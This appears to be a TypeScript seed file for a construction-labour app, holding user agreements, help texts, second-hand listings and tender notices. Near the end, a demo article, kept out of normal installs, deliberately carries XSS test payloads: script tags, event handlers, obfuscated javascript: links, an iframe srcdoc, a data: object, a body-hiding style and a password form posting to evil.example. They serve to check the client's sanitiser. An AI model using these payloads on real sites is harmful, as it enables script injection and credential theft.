// The texts and articles a fresh installation starts with. Pictures are paths on the backend
// (served from server/static/texts/); the client resolves them against its API base.
import { seedArticles, seedTexts, type ArticleSeed, type TextRow } from './statements'
import type { Db } from '../../db/index'

/**
 * The path is relative, as the client adds its API base. The name must be among the PICTURES that
 * routes.ts passes to servePictures, or the image is not offered there. Both values go into the
 * markup as they are, so a double quote in the alt text would end the attribute early.
 */
const pic = (name: string, alt: string) =>
  `<p style="text-align:center"><img src="static/texts/${name}" alt="${alt}"></p>`

/**
 * The type is the key by which h5/detail looks a text up, so it must be unique and must not be
 * ershou or zhaobiao, which that route sends to the articles instead. For a text the route answers
 * the content without the title, which is why each content opens with a heading of its own.
 * Changing a type here breaks any link that asks for the old one.
 */
export const TEXT_SEEDS: readonly TextRow[] = [
  {
    type: 'art_agree1',
    title: '用户服务协议',
    content: `<h2>筑岚帮用户服务协议</h2>
<p>欢迎您使用筑岚帮。本协议是您与筑岚帮平台运营方（以下简称“我们”）之间就使用筑岚帮服务所订立的协议，请您在注册、登录前仔细阅读。</p>
${pic('agreement.svg', '用户服务协议')}
<h3>一、服务内容</h3>
<p>筑岚帮为建筑及相关行业的用工双方提供信息发布与撮合服务：雇主可以发布招工信息、挑选报名的工人并完成支付；工人可以浏览招工信息、报名接单、组建班组。平台另提供中央厨房订餐、工具商城和文库等服务。</p>
<h3>二、帐号注册与使用</h3>
<ul>
<li>您应使用本人手机号注册，并保证所填信息真实、准确。</li>
<li>帐号仅限本人使用，不得出借、转让或出售。</li>
<li>请妥善保管验证码和密码，因保管不善造成的损失由您自行承担。</li>
</ul>
<h3>三、用户行为规范</h3>
<p>您不得发布虚假的招工或求职信息，不得拖欠工资或骗取费用，不得利用平台从事任何违法活动。对违反规范的帐号，我们有权视情节采取警告、限制功能直至封禁帐号等措施。</p>
<h3>四、费用与支付</h3>
<p>平台按页面公示的标准收取信息服务费，金额以平台计算结果为准，可以通过微信支付、支付宝或平台红包支付。</p>
<h3>五、协议的变更</h3>
<p>我们可能根据法律法规或业务调整修改本协议，修改后的协议将在客户端公布。您继续使用筑岚帮，即视为接受修改后的协议。</p>`,
  },
  {
    type: 'art_agree2',
    title: '隐私条款',
    content: `<h2>筑岚帮隐私条款</h2>
<p>我们深知个人信息对您的重要性，会按照法律法规的要求，采取相应的安全措施保护您的个人信息。</p>
${pic('privacy.svg', '隐私保护')}
<h3>一、我们收集的信息</h3>
<ul>
<li><strong>手机号</strong>：用于注册、登录和接收验证码。</li>
<li><strong>位置信息</strong>：用于展示附近的招工信息、自提点和商店，只在您使用相关功能时获取。</li>
<li><strong>实名认证信息</strong>：姓名、身份证照片等，仅用于核实身份。</li>
<li><strong>照片</strong>：您在发布招工、认证或文库时主动上传的图片。</li>
</ul>
<h3>二、信息的使用</h3>
<p>我们只在为您提供服务所必需的范围内使用您的信息，不会将其出售给任何第三方。</p>
<h3>三、信息的保存与保护</h3>
<p>您的密码经过不可逆的加密处理后保存，登录凭证到期自动失效。我们采用访问控制、加密传输等措施防止信息泄露、毁损或丢失。</p>
<h3>四、您的权利</h3>
<p>您可以在“设置”中修改个人资料、更换手机号或注销帐号。注销后，我们将依法删除或匿名化处理您的个人信息。</p>`,
  },
  {
    type: 'art_jingshen',
    title: '网络精神文明协议',
    content: `<h2>网络精神文明协议</h2>
<p>为营造文明、健康、友善的网络环境，筑岚帮用户在发布招工信息、评价和文库内容时，应当遵守以下约定：</p>
${pic('agreement.svg', '文明公约')}
<ol>
<li>遵守国家法律法规，不发布危害国家安全、破坏社会稳定的内容。</li>
<li>尊重他人，不发布侮辱、诽谤或歧视他人的言论。</li>
<li>诚实守信，不发布虚假、夸大或误导性的信息。</li>
<li>不发布色情、暴力、赌博等违法违规内容。</li>
<li>保护他人隐私，不擅自公开他人的电话、住址等个人信息。</li>
</ol>
<p>违反本协议的内容将被删除，情节严重的帐号将被限制使用。</p>`,
  },
  {
    type: 'art_account',
    title: '帐号管理',
    content: `<h2>帐号管理</h2>
${pic('help.svg', '帐号管理')}
<h3>注册与登录</h3>
<p>在登录页输入手机号，点击“获取验证码”，填写收到的短信验证码即可登录；未注册的手机号会自动注册。设置密码后，也可以使用密码登录。</p>
<h3>修改密码与手机号</h3>
<p>进入“我的 — 设置”，可以修改登录密码或更换绑定的手机号。更换手机号需要验证新的号码。</p>
<h3>切换身份</h3>
<p>同一个帐号可以在“我要招人”和“我要干活”之间切换，订单和资料分别保存。</p>
<h3>注销帐号</h3>
<p>注销后帐号无法恢复，未完成的订单和红包余额将一并作废，请谨慎操作。</p>`,
  },
  {
    type: 'art_audit',
    title: '审核流程',
    content: `<h2>审核流程</h2>
${pic('help.svg', '审核三步')}
<ol>
<li><strong>提交资料</strong>：工人提交实名认证资料，雇主提交企业认证资料（营业执照和联系人信息）。</li>
<li><strong>平台审核</strong>：客服在1至2个工作日内完成审核，审核期间请保持电话畅通。</li>
<li><strong>结果通知</strong>：审核通过后即可接单或发布招工；未通过时，消息中会说明原因，修改后可以重新提交。</li>
</ol>
<p>招工信息发布后同样需要经过审核，以确保工种、工价和地点真实有效。</p>`,
  },
  {
    type: 'art_match',
    title: '匹配管理',
    content: `<h2>匹配管理</h2>
${pic('help.svg', '匹配流程')}
<p>雇主发布招工后，附近符合工种要求的工人可以看到并报名。</p>
<h3>雇主如何选人</h3>
<p>在“我的订单”中打开报名名单，按工种勾选要录用的工人并确认，完成支付后双方即可联系。</p>
<h3>工人如何查看结果</h3>
<p>在“我的订单”中可以看到每一次报名的结果：待选择、已录用或未录用。已录用的订单会显示雇主的电话。</p>
<h3>评价</h3>
<p>工作完成后，雇主可以为工人评价星级，评价会影响工人今后的匹配顺序。</p>`,
  },
  {
    type: 'art_other',
    title: '其他实用功能',
    content: `<h2>其他实用功能</h2>
<p>除了招工和找活，筑岚帮还为工地生活准备了这些功能：</p>
${pic('help.svg', '实用功能')}
<ul>
<li><strong>班组</strong>：工人可以创建班组，邀请工友一起接单。</li>
<li><strong>拼车</strong>：接单的工人可以发布“我拉人”或“我要乘车”，结伴前往工地。</li>
<li><strong>中央厨房</strong>：在工地附近订餐，可以选择送餐上门或到自提点取餐。</li>
<li><strong>工具商城</strong>：查找附近的建材和工具商店，一键拨打电话或导航前往。</li>
<li><strong>红包与推荐</strong>：邀请好友注册可以获得红包，红包可用于支付平台费用。</li>
</ul>
<p>这些功能都可以在首页和“我的”页面找到。</p>`,
  },
  {
    type: 'art_realname',
    title: '实名认证',
    content: `<h2>实名认证</h2>
${pic('privacy.svg', '实名认证')}
<p>实名认证可以保障用工双方的权益，完成认证的工人更容易被雇主录用。</p>
<h3>认证步骤</h3>
<ol>
<li>进入“我的 — 实名认证”。</li>
<li>填写真实姓名和身份证号码。</li>
<li>按提示上传身份证正反面照片。</li>
<li>提交后等待平台审核，审核结果将通过消息通知您。</li>
</ol>
<p>您提交的证件信息仅用于身份核验，我们会严格保密。</p>`,
  },
  {
    type: 'art_use',
    title: '使用攻略',
    content: `<h2>使用攻略</h2>
${pic('help.svg', '使用攻略')}
<h3>我是雇主</h3>
<p>选择“我要招人”，点击底部中间的按钮发布招工：选择工种，填写人数和日工价，在地图上选好地点，提交并支付后即可等待工人报名。</p>
<h3>我是工人</h3>
<p>选择“我要干活”，首页会按城市和区县列出附近的招工信息。选好订单后报名一个工种，录用后按约定时间到达工地。</p>
<h3>小提示</h3>
<ul>
<li>完善资料并完成认证，能提高录用率。</li>
<li>下拉页面可以刷新最新信息。</li>
<li>遇到问题可以拨打客服热线 <a href="tel:400-800-1234">400-800-1234</a>。</li>
</ul>`,
  },
  {
    type: 'art_violation',
    title: '违规申请',
    content: `<h2>违规申请</h2>
${pic('agreement.svg', '违规申请')}
<p>如果您在使用过程中遇到以下情况，可以向平台提交违规申请：</p>
<ul>
<li>雇主拖欠工资，或招工信息与实际不符；</li>
<li>工人录用后无故不到岗；</li>
<li>他人发布虚假、违法或骚扰信息。</li>
</ul>
<h3>如何申请</h3>
<p>在“帮助与反馈 — 投诉与建议”中写明订单、对方信息和事情经过，并尽量附上照片等证据。平台将在3个工作日内核实处理，并通过消息告知结果。</p>
<p>恶意投诉、捏造事实的，平台将对投诉人采取相应措施。</p>`,
  },
]

/** 09:00 on a day of 2025 in UTC+8 */
const day = (month: number, date: number) => Date.UTC(2025, month - 1, date, 1)

/**
 * One line of the tables below. The title and des appear both in the list and on the article's
 * page, while the detail appears on the page only. The month counts from 1, since day() subtracts
 * one for Date.UTC: 3 and 28 give 28 March 2025, 01:00 UTC, which is 09:00 in UTC+8.
 */
type Listing = [title: string, des: string, detail: string, month: number, date: number]

/**
 * The position in this table decides the article's id, so a new entry belongs at the end: one put
 * in the middle would shift the ids of all that follow. Twelve entries are more than the ten of a
 * page, so a list of these alone fills one page and leaves two for the next.
 */
const SECOND_HAND: Listing[] = [
  [
    '出售九成新门式脚手架200套',
    '工地完工闲置，含底座、横杆和交叉拉杆，可整批或分批出售。',
    '货在城东仓库，可预约看货，量大可以优惠。',
    3,
    28,
  ],
  ['转让二手混凝土振动棒6台', '功率1.5千瓦，使用半年，运转正常。', '附振动软轴和备用电机碳刷，可现场试机。', 3, 25],
  [
    '低价处理旧模板木方一批',
    '约300平方米模板、5立方木方，可上门自提。',
    '模板周转两次，表面平整，适合小型工程。',
    3,
    21,
  ],
  ['二手小型挖掘机出售', '2021年出厂，工作2800小时，手续齐全。', '定期保养，履带和斗齿刚更换，可以验机。', 3, 18],
  ['出售钢筋弯曲机、切断机', '两台配套出售，电机刚刚更换。', '适合钢筋加工棚使用，可送货到市区工地。', 3, 14],
  ['转让闲置电焊机4台', '220伏和380伏两用，附焊把线。', '功能正常，外壳有使用痕迹，价格可议。', 3, 11],
  ['处理工地集装箱板房3间', '带门窗和电路，可以整体吊装。', '每间约18平方米，买家自行安排吊车运输。', 3, 7],
  ['出售二手手推式切割机', '适合路面和地坪切缝，刀片另售。', '汽油动力，启动顺畅，附两片新刀片。', 3, 4],
  ['闲置安全网、安全带低价转让', '安全网100张，安全带40条，均在有效期内。', '项目提前结束剩余，包装完好。', 2, 27],
  ['二手砂浆搅拌机出售', '350型，可以试机。', '滚筒无变形，电机和减速箱正常。', 2, 22],
  ['转让电动葫芦2台', '1吨和2吨各一台，附遥控器。', '钢丝绳去年更换，限位开关正常。', 2, 17],
  ['出售旧瓷砖切割机及水钻', '装修队转行处理，一起带走更便宜。', '切割机最大切长1.2米，水钻附三个钻头。', 2, 12],
]

/**
 * Positions decide ids here too. With eleven entries the list sits just past the page edge: the
 * first page reads 11 rows, shows 10 and answers status 1, and the second reads the one that is
 * left and answers status 0.
 */
const TENDERS: Listing[] = [
  [
    '住宅小区外墙涂料工程招标公告',
    '建筑面积约3.2万平方米，要求具备相应施工资质。',
    '投标截止日期前请携带资质证明到项目部报名。',
    3,
    27,
  ],
  [
    '厂房钢结构屋面翻新工程询价',
    '屋面面积约8000平方米，工期45天。',
    '请报含材料的综合单价，并附近两年同类业绩。',
    3,
    24,
  ],
  ['市政道路人行道改造劳务分包招标', '包括拆除、铺装及附属设施安装。', '以清包工形式分包，按完成工程量结算。', 3, 20],
  ['学校教学楼室内装修工程招标', '四层教学楼，含吊顶、地面和墙面。', '须在暑假期间完工，投标人需承诺工期。', 3, 16],
  ['工地食堂食材供应采购公告', '每日供应约300人份的食材。', '供应商须具备食品经营许可，按周结算。', 3, 12],
  ['商业综合体水电安装劳务招标', '需具备同类项目经验。', '劳务人员需持证上岗，按月计量支付。', 3, 9],
  ['建筑垃圾清运服务采购', '服务期一年，按车次结算。', '车辆须办理渣土运输许可，密闭运输。', 3, 5],
  ['办公楼幕墙清洗及维护采购', '每季度清洗一次，含日常巡查。', '高空作业人员须持有效证件并购买保险。', 2, 28],
  ['小区园林绿化养护项目招标', '绿化面积约2万平方米，养护期两年。', '报价包含修剪、浇灌、病虫害防治和补植。', 2, 23],
  ['桥梁维修加固工程劳务分包', '工期60天，含植筋、粘钢和裂缝修补。', '须有桥梁加固施工经验，安全措施费单列。', 2, 18],
  ['塔吊租赁服务询价', '需要两台QTZ80塔吊，租期8个月。', '报价含安装、拆除、司机和日常维保。', 2, 13],
]

/**
 * Builds a full row from a table line, with the type choosing both the picture and the closing
 * paragraph. The caller supplies the id, because the function cannot tell which ids the other
 * table uses.
 */
function article(id: number, type: 'ershou' | 'zhaobiao', [title, des, detail, month, date]: Listing): ArticleSeed {
  // Buyers are told to inspect the goods before paying, and bidders to ask for the tender
  // documents. Anything that is not ershou gets the tender wording, so a third type would need a
  // branch here and in the picture choice below.
  const closing =
    type === 'ershou'
      ? '<p>请通过筑岚帮与发布人联系，看货验货后再付款，切勿提前支付定金。</p>'
      : '<p>有意参与的单位或班组，请通过筑岚帮与发布人联系，索取招标文件。</p>'
  // The title is used three times: as the field, as the heading and as the picture's alt text. The
  // article page therefore repeats what the list shows and adds the detail and the closing. The
  // flags listed and demo are not set here, unlike in the demo article further down.
  return {
    id,
    type,
    title,
    des,
    published_at: day(month, date),
    content: `<h3>${title}</h3>
<p>${des}</p>
${pic(type === 'ershou' ? 'market.svg' : 'tender.svg', title)}
<p>${detail}</p>
${closing}`,
  }
}

/**
 * Second-hand goods take ids 1 to 12 and tenders 101 to 111. h5/detail reads an article by its id
 * without passing the type on, so the two ranges must not meet: a 101st second-hand entry would
 * get the id of the first tender.
 */
export const ARTICLE_SEEDS: readonly ArticleSeed[] = [
  ...SECOND_HAND.map((l, i) => article(i + 1, 'ershou', l)),
  ...TENDERS.map((l, i) => article(101 + i, 'zhaobiao', l)),
]

/** A demo-mode article reachable only by its id: content that tries everything a text must not do. */
export const HOSTILE_ARTICLE_ID = 9001

/**
 * Kept apart from ARTICLE_SEEDS because seedTextsAndArticles writes that list on every
 * installation and leaves this one out. The demo flag marks the row, and h5/detail passes
 * settings.demo along when it reads an article. Its id lies far above both ranges of the ordinary
 * seeds, which leaves them room to grow. The odd spellings, mixed case and encoded characters in
 * the markup are the point of the sample, so tidying them would make it check less.
 */
export const DEMO_ARTICLE_SEEDS: readonly ArticleSeed[] = [
  {
    id: HOSTILE_ARTICLE_ID,
    type: 'ershou',
    title: '（演示）不安全内容检查',
    des: '带有脚本和危险链接的演示文章',
    listed: false,
    demo: true,
    published_at: day(3, 1),
    content: `<h3>不安全内容检查</h3>
<p>这篇演示文章故意带有脚本、事件属性和危险链接，客户端只应显示其中安全的部分。</p>
<script>window.__zlbHacked = 'script'; document.title = 'hacked'; alert('script')</script>
<p onclick="window.__zlbHacked = 'onclick'" OnMouseOver="alert('mouseover')">这一段带有事件属性，点击它不会发生任何事情。</p>
<img src="static/texts/missing.png" onerror="window.__zlbHacked = 'onerror'; alert('onerror')" alt="一张不存在的图片">
<IMG SRC="static/texts/help.svg" STYLE="width:2000px" ONLOAD="window.__zlbHacked = 'onload'; alert('onload')" alt="大写的图片">
<p><a href="javascript:window.__zlbHacked = 'link'; alert('link')">危险链接一</a> <a href="&#106;ava&#x09;script:alert('entity')">危险链接二</a> <a href=\\"https://www.zhulanbang.com/\\">筑岚帮网站</a></p>
<iframe src="javascript:parent.__zlbHacked = 'iframe'" srcdoc="<script>parent.__zlbHacked = 'srcdoc'</script>"></iframe>
<svg onload="window.__zlbHacked = 'svg'; alert('svg')"><circle r="10"></circle></svg>
<style>body { display: none !important }</style>
<form action="https://evil.example/"><input name="pwd" placeholder="密码"></form>
<object data="data:text/html,<script>alert('object')</script>"></object>
<p style="color:#df421d;position:fixed;top:0;left:0;background:url(javascript:alert('style'))">以上内容都不会运行。</p>`,
  },
]

/** The texts and listed articles every installation starts with. */
export async function seedTextsAndArticles(db: Db, now = Date.now()): Promise<void> {
  // The two writes run one after the other with the same now. If the texts fail, the error leaves
  // the function before any article is tried.
  await seedTexts(db, TEXT_SEEDS, now)
  // The dates readers see are not taken from now: each article brings its own published_at from
  // the tables, so the list shows the same days whenever the seeding runs.
  await seedArticles(db, ARTICLE_SEEDS, now)
}
